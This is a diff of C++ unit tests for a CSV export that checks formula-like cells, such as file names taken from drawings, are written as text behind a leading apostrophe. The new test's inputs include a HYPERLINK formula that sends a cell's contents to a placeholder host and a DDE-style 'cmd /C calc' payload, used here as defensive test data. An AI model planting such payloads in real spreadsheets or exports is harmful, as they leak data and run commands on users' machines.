@@ -90,7 +90,7 @@ TEST_F(Database, ExportNumbersTheRowsAndKeepsSeparatorsInsideTheirCell)
     ASSERT_TRUE(bytes.startsWith(kBom));
     EXPECT_TRUE(bytes.contains("\r\n1,2026-03-01 10:00:00,警告,default,plain,\r\n"));
     EXPECT_TRUE(bytes.contains(QStringLiteral("\r\n2,2026-03-01 10:00:01,致命错误,card,\"a,b \"\"c\"\"\nsecond line\",\r\n").toUtf8()));
-    EXPECT_TRUE(bytes.endsWith("\r\n3,2026-03-01 10:00:02,一般信息,default,=1+2,\r\n"));
+    EXPECT_TRUE(bytes.endsWith("\r\n3,2026-03-01 10:00:02,一般信息,default,'=1+2,\r\n"));
 
     const QJsonArray lines = readByPython(path);
     ASSERT_EQ(lines.size(), 4);
@@ -121,6 +121,39 @@ TEST_F(Database, ProductionExportWritesTheQueuedRowsAndTheTenHeaders)
     EXPECT_EQ(cells(lines.at(1)), QStringList({"1", "2026-03-01 10:00:00", "plate, left.dxf", "00:01:05", "3",
                                                "10*20", "1.5", "80", "20", "500", "2", ""}));
     EXPECT_EQ(cells(lines.at(2)).mid(0, 3), QStringList({"2", "2026-03-01 11:00:00", "queued.dxf"}));
+}
+
+// Texts a spreadsheet would run as formulas (a file name comes from the
+// drawing's name) stand as text behind a leading "'"; others stay as they are.
+TEST_F(Database, CellsThatWouldRunAsFormulasAreWrittenAsText)
+{
+    const QStringList formulas = {QStringLiteral("=HYPERLINK(\"http://x.invalid/?\"&A1;\"job\")"),
+                                  QStringLiteral("@SUM(1+1)*cmd|' /C calc'!A0"),
+                                  QStringLiteral("+1+1"),
+                                  QStringLiteral("-2+3"),
+                                  QStringLiteral("\t=1+1"),
+                                  QStringLiteral("\r=1+1")};
+    QVector<QStringList> rows;
+    for (const QString &name : formulas)
+        rows << LogQuery::capRow(QStringLiteral("2026-03-01 10:00:00"), name, QStringLiteral("1"), QStringLiteral("1.5"));
+    rows << LogQuery::capRow(QStringLiteral("2026-03-01 10:00:00"), QStringLiteral("a=b+c@d-e.dxf"), QStringLiteral("1"),
+                             QStringLiteral("1.5"));
+    LogQuery::seed(QStringLiteral("CapLog"), rows);
+    VarnokTest::ScriptedDialogs dialogs;
+    const QString path = VarnokTest::workDir() + QStringLiteral("/formulas.csv");
+    dialogs.answerNextFile(path);
+    list.exportCapLogData();
+
+    const QJsonArray lines = readByPython(path);
+    ASSERT_EQ(lines.size(), formulas.size() + 2);
+    for (int i = 0; i < formulas.size(); ++i) {
+        SCOPED_TRACE(formulas.at(i).toStdString());
+        const QStringList row = cells(lines.at(i + 1));
+        EXPECT_EQ(row.value(2), QLatin1Char('\'') + formulas.at(i));
+        EXPECT_EQ(row.value(1), QStringLiteral("2026-03-01 10:00:00"));
+        EXPECT_EQ(row.value(6), QStringLiteral("1.5"));
+    }
+    EXPECT_EQ(cells(lines.last()).value(2), QStringLiteral("a=b+c@d-e.dxf"));
 }
 
 TEST_F(Database, CancelledDialogWritesNothingAndShowsNothing)
